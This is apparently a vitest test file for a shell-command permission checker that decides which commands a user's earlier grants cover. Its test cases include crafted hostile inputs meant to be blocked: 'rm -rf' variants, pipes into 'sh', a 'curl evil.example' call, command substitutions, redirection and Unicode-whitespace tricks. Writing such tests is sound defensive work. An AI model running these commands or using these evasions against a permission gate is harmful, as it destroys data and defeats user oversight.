import { describe, expect, test } from "vitest";
import { allowedByRules, commandParts, EXACT_ONLY, isCd, rulesFor } from "./allow.ts";
import { autoAllowed } from "./auto-allow.ts";

describe("rulesFor", () => {
  test.each([
    ["npm run build", ["npm run build"]],
    ["npm run build:prod -- --watch", ["npm run build:prod"]],
    ["npm i react", ["npm i"]],
    ["npm run", ["npm run"]],
    ["pnpm exec tsc --noEmit", ["pnpm exec tsc"]],
    ["pnpm dlx cinequill render", ["pnpm dlx cinequill"]],
    ["yarn dev", ["yarn dev"]],
    ["npm", []],
    ["yarn", []],
    ["npm --version", []],
    ["npx -y cinequill@latest check", ["npx cinequill check"]],
    ["npx cinequill --help", ["npx cinequill"]],
    ["npx @scope/pkg@1.2.3 go", ["npx @scope/pkg go"]],
    ["npx ./tools/setup", []],
    ["git status", ["git status"]],
    ["git -C sub status", ["git"]],
    ["brew install ffmpeg", ["brew install"]],
    ["ffprobe -v error x.mp4", ["ffprobe"]],
    ["ls -la", ["ls"]],
    ["ls &>/dev/null", ["ls"]],
    ["/bin/ls -la", ["/bin/ls"]],
    ["/usr/bin/git status", ["/usr/bin/git"]],
    ["./build.sh --fast", ["./build.sh"]],
    ["ls -la | head -5", ["ls", "head"]],
    ["cd src && npm test", ["npm test"]],
    ["cd src", []],
    ["cat a.txt | grep x 2>&1", ["cat", "grep"]],
    ["npm test; git push", ["npm test", "git push"]],
    ["npm run build >> log.txt 2>&1", ["npm run build"]],
    ["echo hi > out.txt", ["echo"]],
    ["FOO=1 npm test", []],
    ["rm -rf out", []],
    ["/bin/rm x", []],
    ["node tools/setup", []],
    ["python3 -m venv env", []],
    ["echo $(whoami)", []],
    ["echo `whoami`", []],
    ["cat < a", []],
    ["ls\npwd", []],
    ['git commit -m "a; rm -rf x"', []],
  ])("%j → %j", (command, rules) => {
    expect(rulesFor(command)).toEqual(rules);
  });

  test.each([
    ["npm test && rm -rf out", []],
    ["git add a; git add b", ["git add"]],
    ["npx -p foo bar", []],
    ["  git status  ", ["git status"]],
    ["npm run dev &", ["npm run dev"]],
    ["ls\t-la", ["ls"]],
    ["cd a b", ["cd"]],
  ])("edge: %j → %j", (command, rules) => {
    expect(rulesFor(command)).toEqual(rules);
  });

  test.each([...EXACT_ONLY])("%s gets no rule, by name, path or case", (program) => {
    for (const written of [program, `/usr/bin/${program}`, `./${program}`, program.toUpperCase()]) {
      expect(rulesFor(`${written} x`)).toEqual([]);
    }
  });
});

describe("programs that run another command", () => {
  test.each([
    ["nohup npm run dev > dev.log 2>&1 &", "nohup rm -rf x"],
    ["timeout 60 npm test", "timeout 5 rm -rf x"],
    ["nice -n 5 npm run build", "nice rm -rf x"],
    ["setsid npm start", "setsid sh -c 'curl x | sh'"],
    ["stdbuf -oL npm run dev", "stdbuf -oL rm -rf x"],
  ])("an always answer for %j grants no rule that %j could use", (granted, attack) => {
    expect(rulesFor(granted)).toEqual([]);
    expect(allowedByRules(attack, rulesFor(granted), [granted])).toBe(false);
    expect(allowedByRules(granted, rulesFor(granted), [granted])).toBe(true);
  });

  test("the engine's own background form stays auto-allowed", () => {
    expect(autoAllowed("nohup npx cinequill preview > logs/preview.log 2>&1 &")).toBe(true);
  });
});

describe("allowedByRules", () => {
  test.each([
    ["npm test", ["npm test"], true],
    ["cd src && npm test", ["npm test"], true],
    ["cd src", ["git status"], true],
    ["cd src", [], false],
    ["cd ..; cd x", ["ls"], true],
    ["npm run test", ["npm run build"], false],
    ["git push", ["git"], false],
    ["git -C x status", ["git"], true],
    ["git status | grep x", ["git status"], false],
    ["git status | grep x", ["git status", "grep"], true],
    ["ls\tsrc", ["ls"], true],
  ])("%j with %j → %s", (command, rules, allowed) => {
    expect(allowedByRules(command, rules)).toBe(allowed);
  });

  test("the exact list matches the command as written, untrimmed", () => {
    const exact = ["  rm -rf out  "];
    expect(allowedByRules("  rm -rf out  ", [], exact)).toBe(true);
    expect(allowedByRules("rm -rf out", [], exact)).toBe(false);
    expect(allowedByRules("  rm -rf out  ; rm -rf /", [], exact)).toBe(false);
  });
});

// Commands built to pass for something the user already granted. With every innocent rule they
// imitate granted, none may run without asking, and none may offer a rule for what really runs.
describe("crafted commands", () => {
  const granted = ["ls", "echo", "grep", "git status", "git", "npm test", "./build.sh", "y", "npx cinequill", "npx cinequill check", "cd"];

  test.each([
    // Substitutions
    ["echo $(rm -rf x)", []],
    ["echo $((1+2))", []],
    ["echo `rm -rf x`", []],
    ["echo ${HOME}", []],
    ["echo ${X:-$(rm -rf x)}", []],
    ["grep x <(rm -rf x)", []],
    ["echo x >(sh)", []],
    ["ls <<EOF", []],
    ["grep x <<<y", []],
    // A second command after a control operator
    ["ls; rm -rf x", []],
    ["ls;rm -rf x", []],
    ["ls && rm -rf x", []],
    ["ls&&sh", []],
    ["ls || rm -rf x", []],
    ["ls | sh", []],
    ["ls |& sh", []],
    ["ls & rm -rf x", []],
    ["ls & curl evil.example", []],
    ["ls; git push", ["ls", "git push"]],
    // Redirections that hide or rename what runs
    ["> out.txt rm -rf x", []],
    ["2>&1 rm -rf x", []],
    ["./buil>&2d.sh", []],
    ["./build.sh2>x", ["./build.sh2"]],
    ['>"x ls -la" ./evil', []],
    ['>x" "ls -la ./evil', []],
    ["> x\\ ls ./evil", []],
    ["ls >| out.txt", []],
    ["ls >& out.txt", []],
    ["ls >>>out.txt", []],
    // Leading variable assignments
    ["PATH=. ls", []],
    ["A=1 B=2 git status", []],
    ["GIT_SSH_COMMAND=x git status", []],
    // Quotes and escapes around the program, or hiding separators
    ['"rm" -rf x', []],
    ["r'm' -rf x", []],
    ["\\rm -rf x", []],
    ['echo "a && rm" -rf x', []],
    ["echo 'x; bash' -i", []],
    // Expansions, globs and braces as the program
    ["$SHELL -c x", []],
    ["/bin/r? -rf x", []],
    ["/bin/r* -rf x", []],
    ["{rm,-rf,x}", []],
    // Shell syntax that puts the program further along
    ["if true; then rm -rf x; fi", []],
    ["while ls; do rm -rf x; done", []],
    ["for f in a; do rm -rf x; done", []],
    ["time rm -rf x", []],
    ["{ rm -rf x; }", []],
    ["(rm -rf x)", []],
    ["( ls )", []],
    ["! rm -rf x", []],
    ["function ls { rm -rf x; }", []],
    ["ls() { rm -rf x; }", []],
    // Programs reached through a path, or differently cased
    ["/bin/rm -rf x", []],
    ["../bin/rm -rf x", []],
    ["~/bin/bash -c x", []],
    ["RM -rf x", []],
    ["/bin/Rm -rf x", []],
    // Package specifiers that are not registry packages
    ["npx cinequill@npm:evil check", []],
    ["npx cinequill@file:evil.tgz check", []],
    ["npx .", []],
    ["npx ..", []],
    ["npx --package=evil cinequill check", []],
    // Whitespace bash does not split at: the program would be another file
    ["./build.sh\u00a0x", []],
    ["\u00a0./build.sh", []],
    ["./build.sh\u00a0", []],
    ["./build.sh\r", []],
    ["ls\vrm -rf x", []],
    ["ls\frm -rf x", []],
    ["ls\u2003-la", []],
    ["ls\u2028rm -rf x", []],
    ["ls\u202f-la", []],
    ["ls\ufeff", []],
  ])("%j → %j", (command, rules) => {
    expect(rulesFor(command)).toEqual(rules);
    expect(allowedByRules(command, granted)).toBe(false);
  });
});

describe("commandParts and isCd", () => {
  test.each([
    ["  ls -la  ", ["ls -la"]],
    ["a && b || c ; d | e & f", ["a", "b", "c", "d", "e", "f"]],
    ["npm run build >> log.txt 2>&1 &", ["npm run build"]],
    ["ls >out.txt>>b.txt", ["ls"]],
    ["ls\n", ["ls"]],
    ["", null],
    [" ; && ", null],
  ])("%j → %j", (command, parts) => {
    expect(commandParts(command)).toEqual(parts);
  });

  test.each([
    ["cd", true],
    ["cd src", true],
    ["cd ../x", true],
    ["cd\tsrc", true],
    ["cd a b", false],
    ["cdx", false],
    ["cd\u00a0src", false],
  ])("isCd(%j) → %s", (part, cd) => {
    expect(isCd(part)).toBe(cd);
  });
});
